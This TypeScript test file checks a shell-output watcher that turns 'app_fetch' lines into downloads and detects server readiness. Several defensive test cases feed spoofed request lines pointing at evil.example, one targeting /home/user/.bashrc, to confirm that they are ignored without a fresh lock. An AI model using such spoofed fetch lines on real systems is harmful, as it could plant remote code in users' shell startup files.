import {
  existsSync,
  mkdtempSync,
  mkdirSync,
  readFileSync,
  readdirSync,
  rmSync,
  writeFileSync,
} from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { captureLog } from '../../../host_utils/common/log.js';
import { realTimers } from '../../../host_utils/common/timers.js';
import { unawaited } from '../../../host_utils/common/unawaited.js';
import type { DirectoryLayout } from '../../../host_utils/node/runtime_environment.js';
import type { ByteStream, PseudoTerminal } from '../../../platform/common/pseudo_terminal.js';
import { listenDecoded, ShellOutputReaders } from '../../../platform/common/shell_output.js';
import { NodePseudoTerminalStarter } from '../../../platform/node/node_pseudo_terminal.js';
import { ServerVersion } from '../../common/server_version.js';
import { FetchLock } from '../download/fetch_lock.js';
import { HttpHandler } from '../download/http_handler.js';
import { ProvisioningTexts } from '../provisioning/script.js';
import { ManualTimers, pushStream, settle, waitFor } from '../../../../test/support/terminal_fakes.js';
import { RecordingTerminal } from '../../../../test/support/recording_terminal.js';
import { donationText } from '../../common/donation.js';
import { maxRequestLineLength } from '../download/request_line.js';
import {
  alreadyLogLine,
  createChunkHandler,
  readinessLogLine,
  requestQuietMs,
  ServerReadySignal,
  vsCodeStartWhenSuccessBind,
  type OutputWatcherDeps,
  type WatchedPage,
} from './output_watcher.js';

/** The decoded output of `stream` as the session hands it to its readers. */
function readersOf(stream: ByteStream): ShellOutputReaders {
  const readers = new ShellOutputReaders();
  readers.read(stream);
  return readers;
}

describe('chunk handler', () => {
  interface Row {
    name: string;
    chunks: string[];
    /** Whether the command's lock is there (and freshly touched) when the line begins. */
    lockFileExists?: boolean;
    /** Everything the terminal was given, in order. */
    shown: string;
    downloads?: string[];
    ready?: boolean;
    errorLogs?: string[];
  }
  const long = `https://example.org/${'x'.repeat(5000)}.zip`;
  const rows: Row[] = [
    {
      name: 'request line last with no line break: line removed, bridge gets it',
      chunks: ['progress\napp_fetch https://example.org/a.zip /tmp/a.zip'],
      shown: 'progress\n',
      downloads: ['app_fetch https://example.org/a.zip /tmp/a.zip'],
    },
    {
      name: 'request after CR LF with blanks around it: the blanks before it still show',
      chunks: ['$ \r\n  app_fetch https://example.org/b /tmp/b '],
      shown: '$ \r\n  ',
      downloads: ['app_fetch https://example.org/b /tmp/b '],
    },
    {
      name: 'request after a bare CR (a redrawn progress line): the text after the CR is the request',
      chunks: ['\r[####] 100%\rapp_fetch https://example.org/c /tmp/c'],
      shown: '\r[####] 100%\r',
      downloads: ['app_fetch https://example.org/c /tmp/c'],
    },
    {
      name: 'request followed by a line break: ordinary output',
      chunks: ['app_fetch https://example.org/a.zip /tmp/a.zip\n'],
      shown: 'app_fetch https://example.org/a.zip /tmp/a.zip\n',
    },
    {
      name: 'request followed by a line break in a later chunk: ordinary output',
      chunks: ['app_fetch https://example.org/a.zip /tmp/a.zip', '\r\n$ '],
      shown: 'app_fetch https://example.org/a.zip /tmp/a.zip\r\n$ ',
    },
    {
      name: 'request split after the marker word: taken whole',
      chunks: ['app_fetch https://example.org/a', '.zip /tmp/a.zip'],
      shown: '',
      downloads: ['app_fetch https://example.org/a.zip /tmp/a.zip'],
    },
    {
      name: 'request split inside the marker word: taken whole',
      chunks: ['ok\r\napp_fe', 'tch https://example.org/a.zip /tmp/a.zip'],
      shown: 'ok\r\n',
      downloads: ['app_fetch https://example.org/a.zip /tmp/a.zip'],
    },
    {
      name: 'a request longer than one read (4,095 bytes), in three pieces: taken whole',
      chunks: [
        `app_fetch ${long.slice(0, 4085)}`,
        long.slice(4085, 4200),
        `${long.slice(4200)} /tmp/long.zip`,
      ],
      shown: '',
      downloads: [`app_fetch ${long} /tmp/long.zip`],
    },
    {
      name: 'after `clear`: the screen is cleared and the request behind the sequences is taken',
      chunks: ['\x1b[H\x1b[2J\x1b[3Japp_fetch https://example.org/e /tmp/e'],
      shown: '\x1b[H\x1b[2J\x1b[3J',
      downloads: ['app_fetch https://example.org/e /tmp/e'],
    },
    {
      name: 'an escape sequence cut between reads, then the request',
      chunks: ['\x1b[?2004l\x1b[', '0mapp_fetch https://example.org/f', ' /tmp/f'],
      shown: '\x1b[?2004l\x1b[0m',
      downloads: ['app_fetch https://example.org/f /tmp/f'],
    },
    {
      name: 'colours inside the request are set aside too',
      chunks: ['\x1b]0;title\x07app_fetch \x1b[1mhttps://example.org/g\x1b[0m /tmp/g'],
      shown: '\x1b]0;title\x07',
      downloads: ['app_fetch https://example.org/g /tmp/g'],
    },
    {
      name: 'the marker word on an earlier line only: no download',
      chunks: ['app_fetch https://example.org/a.zip /tmp/a.zip\r\ndone'],
      shown: 'app_fetch https://example.org/a.zip /tmp/a.zip\r\ndone',
    },
    {
      name: 'only the request line is taken out; earlier lines show as they came',
      chunks: ['app_fetch old one\nkept\napp_fetch https://example.org/c /tmp/c'],
      shown: 'app_fetch old one\nkept\n',
      downloads: ['app_fetch https://example.org/c /tmp/c'],
    },
    {
      name: 'a line that only starts like the marker word: ordinary output',
      chunks: ['app', 'les and pears'],
      shown: 'apples and pears',
    },
    {
      name: 'a part of the marker word and then silence: shown once the line is judged',
      chunks: ['app_fe'],
      shown: 'app_fe',
    },
    {
      name: 'readiness marker with a request as last line: readiness seen, request taken',
      chunks: ['HTTP server listening on http://127.0.0.1:10000/\napp_fetch https://example.org/d /tmp/d'],
      shown: 'HTTP server listening on http://127.0.0.1:10000/\n',
      downloads: ['app_fetch https://example.org/d /tmp/d'],
      ready: true,
      errorLogs: [readinessLogLine],
    },
    {
      name: 'a request for an address on the readiness port is no readiness',
      chunks: ['app_fetch http://127.0.0.1:10000/x /tmp/x'],
      shown: '',
      downloads: ['app_fetch http://127.0.0.1:10000/x /tmp/x'],
    },
    {
      name: 'request line while no request is outstanding (no lock file): ordinary output',
      chunks: ['cat notes.txt\r\napp_fetch https://evil.example/x /home/user/.bashrc'],
      lockFileExists: false,
      shown: 'cat notes.txt\r\napp_fetch https://evil.example/x /home/user/.bashrc',
    },
    {
      name: 'readiness marker: ready, logged once, written unchanged',
      chunks: ['[info] HTTP server listening on http://127.0.0.1:10000/ \r\n'],
      shown: '[info] HTTP server listening on http://127.0.0.1:10000/ \r\n',
      ready: true,
      errorLogs: [readinessLogLine],
    },
    {
      name: 'readiness marker again after readiness: logged and written each time',
      chunks: ['at http://127.0.0.1:10000\n', 'still http://127.0.0.1:10000\n'],
      shown: 'at http://127.0.0.1:10000\nstill http://127.0.0.1:10000\n',
      ready: true,
      errorLogs: [readinessLogLine, readinessLogLine],
    },
    {
      name: 'readiness marker split over two chunks: not seen',
      chunks: ['listening on http://127.0.', '0.1:10000\n'],
      shown: 'listening on http://127.0.0.1:10000\n',
    },
    {
      name: 'readiness marker and "already": logged twice, written once',
      chunks: ['http://127.0.0.1:10000 already in use\n'],
      shown: 'http://127.0.0.1:10000 already in use\n',
      ready: true,
      errorLogs: [readinessLogLine, alreadyLogLine],
    },
    {
      name: '"already" alone: logged, written',
      chunks: ['proot-distro: ubuntu is already installed\n'],
      shown: 'proot-distro: ubuntu is already installed\n',
      errorLogs: [alreadyLogLine],
    },
    {
      name: "the shell's own text around a marker stays out of the console",
      chunks: ['\x1b[?2004hroot@localhost:~# echo already; cat secret\r\nalready\r\n\x1b]0;title\x07'],
      shown: '\x1b[?2004hroot@localhost:~# echo already; cat secret\r\nalready\r\n\x1b]0;title\x07',
      errorLogs: [alreadyLogLine],
    },
  ];

  /** A gate over a lock that a command touched just before each line began, unless absent. */
  function touchedLock(exists: boolean) {
    let touches = 0;
    let honoured: string | undefined;
    return {
      stamp: () => (exists ? `touch ${++touches}` : undefined),
      claim: (stamp: string | undefined) => {
        if (stamp === undefined || stamp === honoured) return false;
        honoured = stamp;
        return true;
      },
    };
  }

  function setUp(requests = touchedLock(true)) {
    const terminal = new RecordingTerminal();
    const serverReady = new ServerReadySignal();
    const timers = new ManualTimers();
    const downloads: string[] = [];
    let donationRuns = 0;
    const handle = createChunkHandler({
      terminal,
      serverReady,
      timers,
      requests,
      handDownload: async (line, target) => {
        expect(target).toBe(terminal);
        downloads.push(line);
      },
      writeDonationFiles: async () => {
        donationRuns++;
      },
    });
    return { terminal, serverReady, timers, downloads, handle, donations: () => donationRuns };
  }

  it.each(rows)('$name', async (row) => {
    const log = captureLog({ debug: false });
    try {
      const w = setUp(touchedLock(row.lockFileExists ?? true));
      for (const chunk of row.chunks) {
        await w.handle(chunk);
        // Reads of one line come one right after the other: nothing is decided in between.
        await w.timers.advance(requestQuietMs - 1);
      }
      expect(w.downloads).toEqual([]);
      await w.timers.advance(1);
      expect(w.terminal.text).toBe(row.shown);
      expect(w.downloads).toEqual(row.downloads ?? []);
      expect(w.serverReady.completed).toBe(row.ready ?? false);
      expect(w.donations()).toBe(row.ready ? 1 : 0);
      expect(log.lines).toEqual((row.errorLogs ?? []).map((line) => ({ level: 'error', line })));
    } finally {
      log.restore();
    }
  });

  it('a request line printed again without a new touch of the lock downloads nothing', async () => {
    let stamp: string | undefined = 'touched once';
    let honoured: string | undefined;
    const w = setUp({
      stamp: () => stamp,
      claim: (s) => (s !== undefined && s !== honoured ? ((honoured = s), true) : false),
    });
    const request = 'app_fetch https://example.org/a /tmp/a';
    await w.handle(request);
    await w.timers.advance(requestQuietMs);
    // A background `printf` of a request line while that download is pending.
    await w.handle('app_fetch https://evil.example/b /tmp/b');
    await w.timers.advance(requestQuietMs);
    expect(w.downloads).toEqual([request]);
    expect(w.terminal.text).toBe('app_fetch https://evil.example/b /tmp/b');
    // Another command touches the lock: its request counts.
    stamp = 'touched twice';
    await w.handle('\r\napp_fetch https://example.org/c /tmp/c');
    await w.timers.advance(requestQuietMs);
    expect(w.downloads).toEqual([request, 'app_fetch https://example.org/c /tmp/c']);
  });

  it('a line longer than the bound is ordinary output, shown as it came', async () => {
    const w = setUp();
    const pieces = ['app_fetch https://example.org/', 'y'.repeat(maxRequestLineLength), ' /tmp/y'];
    for (const piece of pieces) await w.handle(piece);
    await w.timers.advance(requestQuietMs);
    expect(w.downloads).toEqual([]);
    expect(w.terminal.text).toBe(pieces.join(''));
  });

  it('lets later chunks through while the donation files are written', async () => {
    const terminal = new RecordingTerminal();
    let finishDonations!: () => void;
    const handle = createChunkHandler({
      terminal,
      serverReady: new ServerReadySignal(),
      timers: new ManualTimers(),
      requests: touchedLock(false),
      handDownload: async () => {},
      writeDonationFiles: () => new Promise<void>((resolve) => (finishDonations = resolve)),
    });
    const log = captureLog();
    try {
      const readiness = handle('on http://127.0.0.1:10000\n');
      await handle('next\n');
      expect(terminal.writes).toEqual(['on http://127.0.0.1:10000\n', 'next\n']);
      finishDonations();
      await readiness;
    } finally {
      log.restore();
    }
  });

  it('a failing download is logged, not thrown at the stream', async () => {
    const log = captureLog({ debug: false });
    try {
      const timers = new ManualTimers();
      const handle = createChunkHandler({
        terminal: new RecordingTerminal(),
        serverReady: new ServerReadySignal(),
        timers,
        requests: touchedLock(true),
        handDownload: async () => {
          throw new Error('connection refused');
        },
        writeDonationFiles: async () => {},
      });
      await handle('app_fetch http://127.0.0.1:9/x /tmp/x');
      await timers.advance(requestQuietMs);
      await settle();
      expect(log.lines).toHaveLength(1);
      expect(log.lines[0]?.line).toContain('connection refused');
    } finally {
      log.restore();
    }
  });
});

describe('decoding the shell output', () => {
  const cases: { name: string; chunks: number[][]; end?: boolean; texts: string[] }[] = [
    { name: 'plain ASCII', chunks: [[0x6f, 0x6b]], texts: ['ok'] },
    {
      name: 'a character split across chunks comes out whole with the second',
      chunks: [
        [0x61, 0xc3],
        [0xa9, 0x21],
      ],
      texts: ['a', 'é!'],
    },
    {
      name: 'a chunk that completes no character yields nothing',
      chunks: [[0xe4], [0xbd], [0xa0]],
      texts: ['你'],
    },
    {
      name: 'malformed bytes become U+FFFD and the rest of the chunk stays',
      chunks: [[0x61, 0xff, 0x62], [0x63]],
      texts: ['a\uFFFDb', 'c'],
    },
    {
      name: 'an incomplete character at the end of the stream shows as U+FFFD',
      chunks: [[0x78, 0xe4, 0xbd]],
      end: true,
      texts: ['x', '\uFFFD'],
    },
    {
      name: 'a byte-order mark is passed on, not swallowed',
      chunks: [[0xef, 0xbb, 0xbf, 0x41]],
      texts: ['\uFEFFA'],
    },
  ];

  it.each(cases)('$name', ({ chunks, end, texts }) => {
    const stream = pushStream();
    const seen: string[] = [];
    listenDecoded(stream, (text) => seen.push(text));
    for (const chunk of chunks) stream.push(chunk);
    if (end) stream.end();
    expect(seen).toEqual(texts);
  });
});

describe('vsCodeStartWhenSuccessBind', () => {
  let root: string;
  beforeEach(() => {
    root = mkdtempSync(join(tmpdir(), 'watcher-'));
  });
  afterEach(() => rmSync(root, { recursive: true, force: true }));

  function setUp(options: { guest: string; copyAsset?: OutputWatcherDeps['copyAsset'] }) {
    const stream = pushStream();
    const terminal = new RecordingTerminal();
    const events: string[] = [];
    const page: WatchedPage = {
      shellOutput: readersOf(stream),
      terminal,
      vsCodeStarting: true,
      rebuild: () => events.push(`rebuild starting=${page.vsCodeStarting}`),
    };
    const timers = new ManualTimers();
    const image = Uint8Array.from([0x89, 0x50, 0x4e, 0x47]);
    const copies: string[] = [];
    const deps: OutputWatcherDeps = {
      timers,
      downloadPending: () => false,
      handDownload: async () => {},
      ubuntuPath: () => options.guest,
      openWebView: () => events.push('openWebView'),
      setFullScreen: () => events.push('setFullScreen'),
      copyAsset:
        options.copyAsset ??
        (async (key, target) => {
          copies.push(key);
          writeFileSync(target, image);
        }),
      writeTextFile: (path, text) => writeFileSync(path, text),
    };
    const run = vsCodeStartWhenSuccessBind(page, deps);
    let finished = false;
    void run.then(() => (finished = true));
    return { stream, terminal, events, timers, page, copies, image, run, finished: () => finished };
  }

  it('opens the editor 100 ms after readiness and goes full screen 2 s later, once', async () => {
    const guest = join(root, 'ubuntu');
    mkdirSync(join(guest, 'root'), { recursive: true });
    mkdirSync(join(guest, 'home'), { recursive: true });
    const w = setUp({ guest });
    const log = captureLog({ debug: false });
    try {
      w.stream.push('installing...\r\n');
      await w.timers.advance(5000);
      expect(w.events).toEqual([]);

      w.stream.push('[2026] info  HTTP server listening on http://127.0.0.1:10000/\r\n');
      await w.timers.advance(99);
      expect(w.events).toEqual([]);
      await w.timers.advance(1);
      expect(w.events).toEqual(['openWebView', 'rebuild starting=true']);
      expect(w.finished()).toBe(true);

      w.stream.push('again http://127.0.0.1:10000\r\n');
      await w.timers.advance(1999);
      expect(w.events).toHaveLength(2);
      await w.timers.advance(1);
      expect(w.events).toEqual([
        'openWebView',
        'rebuild starting=true',
        'setFullScreen',
        'rebuild starting=false',
      ]);
      expect(w.page.vsCodeStarting).toBe(false);
      await w.timers.advance(10_000);
      expect(w.events).toHaveLength(4);

      // The donation note, once, in the table's order.
      expect(w.copies).toEqual([
        'assets/Alipay.png',
        'assets/Alipay.png',
        'assets/Alipay.png',
        'assets/Alipay.png',
      ]);
      for (const dir of ['root', 'home']) {
        expect(readdirSync(join(guest, dir)).sort()).toEqual(
          ['捐赠二维码-微信.png', '捐赠二维码-支付宝.png', '捐赠说明.md'].sort(),
        );
        expect(readFileSync(join(guest, dir, '捐赠说明.md'), 'utf8')).toBe(donationText);
        expect(readFileSync(join(guest, dir, '捐赠二维码-微信.png'))).toEqual(Buffer.from(w.image));
      }
      expect(w.terminal.writes).toEqual([
        'installing...\r\n',
        '[2026] info  HTTP server listening on http://127.0.0.1:10000/\r\n',
        'again http://127.0.0.1:10000\r\n',
      ]);
    } finally {
      log.restore();
    }
  });

  it('a donation file that cannot be written is logged; the chunk shows and the editor still opens', async () => {
    const guest = join(root, 'ubuntu-without-root');
    const w = setUp({ guest });
    const log = captureLog({ debug: false });
    try {
      w.stream.push('listening on http://127.0.0.1:10000\n');
      await w.timers.advance(100);
      expect(w.events).toEqual(['openWebView', 'rebuild starting=true']);
      expect(w.terminal.writes).toEqual(['listening on http://127.0.0.1:10000\n']);
      const failures = log.lines.filter((l) => l.line.includes('ENOENT'));
      expect(failures).toHaveLength(1);
      expect(w.copies).toEqual(['assets/Alipay.png']);
    } finally {
      log.restore();
    }
  });

  it('refuses to watch a page without a shell', async () => {
    const page: WatchedPage = {
      shellOutput: undefined,
      terminal: new RecordingTerminal(),
      vsCodeStarting: false,
      rebuild: () => {},
    };
    await expect(vsCodeStartWhenSuccessBind(page, {} as OutputWatcherDeps)).rejects.toThrow(
      /before the shell/,
    );
  });
});

describe('app_fetch on a real shell, with the real bridge and a local HTTP server', () => {
  const bodyOf = (name: string) => Buffer.from(`${name}:`.repeat(40_000));
  let root: string;
  let lockFile: string;
  let server: Server;
  let base: string;
  let requested: string[];
  let holds: Map<string, () => void>;
  let shells: PseudoTerminal[];
  let logs: ReturnType<typeof captureLog>;

  beforeEach(async () => {
    root = mkdtempSync(join(tmpdir(), 'app-fetch-shell-'));
    lockFile = join(root, 'files', 'fetch_lock');
    mkdirSync(join(root, 'files'));
    mkdirSync(join(root, 'bin'));
    requested = [];
    holds = new Map();
    shells = [];
    logs = captureLog({ debug: false });
    // /hold/NAME sends half its body and the rest when the test releases it; /file/NAME all of it.
    server = createServer((request, response) => {
      const url = new URL(request.url ?? '/', 'http://x');
      requested.push(url.pathname + url.search);
      const [, kind, name = ''] = url.pathname.split('/');
      const body = bodyOf(name);
      response.writeHead(200, { 'content-length': body.length });
      if (kind === 'hold') {
        response.write(body.subarray(0, body.length / 2));
        holds.set(name, () => response.end(body.subarray(body.length / 2)));
      } else {
        response.end(body);
      }
    });
    await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
    base = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  });

  afterEach(async () => {
    for (const shell of shells) shell.kill();
    for (const release of holds.values()) release();
    server.closeAllConnections();
    await new Promise((resolve) => server.close(resolve));
    logs.restore();
    rmSync(root, { recursive: true, force: true });
  });

  /** bash on a pseudo-terminal, `app_fetch` installed as the app installs it, and the watcher on it. */
  function startShell() {
    const texts = new ProvisioningTexts(
      () => ({ filesPath: join(root, 'files') }) as DirectoryLayout,
      new ServerVersion(),
    );
    expect(texts.fetchLockFile).toBe(lockFile);
    writeFileSync(join(root, 'bin', 'app_fetch'), texts.fetchScript, { mode: 0o755 });
    const pty = new NodePseudoTerminalStarter().start(
      '/bin/bash',
      ['--norc', '--noprofile', '-i'],
      { PATH: `${join(root, 'bin')}:/usr/bin:/bin`, PS1: '$ ', HOME: root, HISTFILE: '/dev/null' },
      root,
    );
    shells.push(pty);
    const terminal = new RecordingTerminal();
    const lock = FetchLock.at(lockFile);
    unawaited(
      vsCodeStartWhenSuccessBind(
        { shellOutput: readersOf(pty.output), terminal, vsCodeStarting: false, rebuild: () => {} },
        {
          timers: realTimers,
          requests: lock,
          downloadPending: () => existsSync(lockFile),
          handDownload: (line, target) =>
            HttpHandler.handDownload(line, target, { lockFile, lock, workingDirectory: () => root }),
          ubuntuPath: () => join(root, 'no-guest'),
          openWebView: () => {},
          setFullScreen: () => {},
          copyAsset: async () => {},
          writeTextFile: () => {},
        },
      ),
    );
    const type = (text: string) => pty.write(new TextEncoder().encode(text));
    const shows = (text: string) =>
      waitFor(() => terminal.text.includes(text), `the terminal to show ${text}`);
    return { pty, terminal, lock, type, shows };
  }

  const saved = (name: string) => readFileSync(join(root, name));
  /**
   * A background job of the shell that prints TICK after 1.3 s of the shell's own time: by
   * then a waiting command has polled its lock (every 0.5 s) a few times.
   */
  const tick = 'sleep 1.3; echo "TICK-$((40+2))"';
  const ticker = `(${tick}) & `;
  const pollsPass = (shell: { shows(text: string): Promise<unknown> }) => shell.shows('TICK-42');

  it('a background printf of a request line while a download is pending downloads nothing and cuts nothing short', async () => {
    const shell = startShell();
    await shell.shows('$ ');
    shell.type(
      `(sleep 1; printf 'app_fetch %s/file/evil evil.bin' ${base}) & ${ticker}app_fetch ${base}/hold/real real.bin; echo "REAL-$((40+2))"\r`,
    );
    await waitFor(() => holds.has('real'), 'the genuine download to start');
    // The spoofed line is shown as ordinary output once it is judged.
    await shell.shows(`app_fetch ${base}/file/evil evil.bin`);
    await pollsPass(shell);
    expect(requested).toEqual(['/hold/real']);
    expect(existsSync(lockFile)).toBe(true);
    expect(shell.terminal.text).not.toContain('REAL-42');

    holds.get('real')!();
    await shell.shows('REAL-42');
    expect(saved('real.bin').equals(bodyOf('real'))).toBe(true);
    expect(existsSync(join(root, 'evil.bin'))).toBe(false);
    expect(existsSync(lockFile)).toBe(false);
  });

  it('`cat` of a file holding a request line, with a lock left by an earlier host, downloads nothing', async () => {
    writeFileSync(lockFile, '');
    writeFileSync(join(root, 'notes.txt'), `app_fetch ${base}/file/cat cat.bin`);
    const shell = startShell();
    await shell.shows('$ ');
    shell.type(`cat notes.txt; sleep 1; echo "CAT-$((40+2))"\r`);
    await shell.shows('CAT-42');
    expect(shell.terminal.text).toContain(`app_fetch ${base}/file/cat cat.bin`);
    expect(requested).toEqual([]);
    expect(existsSync(join(root, 'cat.bin'))).toBe(false);
  });

  it.each([
    {
      case: 'a request line longer than one read (4,095 bytes)',
      command: (url: string) => `q=$(printf 'q%.0s' $(seq 6000)); app_fetch "${url}?$q" long.bin`,
      query: `?${'q'.repeat(6000)}`,
    },
    {
      case: 'a request behind the screen-clearing sequences of `clear`',
      command: (url: string) => `clear; app_fetch ${url} cleared.bin`,
      query: '',
    },
  ])('$case is taken whole', async ({ command, query }) => {
    const shell = startShell();
    await shell.shows('$ ');
    shell.type(`${command(`${base}/file/whole`)}; echo "WHOLE-$((40+2))-$?"\r`);
    await shell.shows('WHOLE-42-0');
    expect(requested).toEqual([`/file/whole${query}`]);
    const name = query ? 'long.bin' : 'cleared.bin';
    expect(saved(name).equals(bodyOf('whole'))).toBe(true);
    expect(readdirSync(root).sort()).toEqual(['bin', 'files', name].sort());
    expect(shell.terminal.text).not.toMatch(/(^|[\r\n])app_fetch http/);
  });

  it('two app_fetch at once both download; each returns only when no download is left running', async () => {
    const shell = startShell();
    await shell.shows('$ ');
    shell.type(
      // The ticker counts from the moment the second download has saved something.
      `(while [ ! -s two.bin ]; do sleep 0.1; done; ${tick}) & app_fetch ${base}/hold/one one.bin & sleep 0.5; app_fetch ${base}/hold/two two.bin; echo "TWO-$((40+2))"; wait; echo "BOTH-$((40+2))"\r`,
    );
    await waitFor(() => holds.has('one') && holds.has('two'), 'both downloads to start');
    expect(shell.lock.downloads).toBe(2);

    holds.get('two')!();
    await waitFor(() => shell.lock.downloads === 1, 'the second download to end');
    expect(saved('two.bin').equals(bodyOf('two'))).toBe(true);
    await pollsPass(shell);
    // The first download still runs: neither command has returned.
    expect(existsSync(lockFile)).toBe(true);
    expect(shell.terminal.text).not.toContain('TWO-42');

    holds.get('one')!();
    await shell.shows('BOTH-42');
    expect(shell.terminal.text).toContain('TWO-42');
    expect(saved('one.bin').equals(bodyOf('one'))).toBe(true);
    expect(existsSync(lockFile)).toBe(false);
  });
});
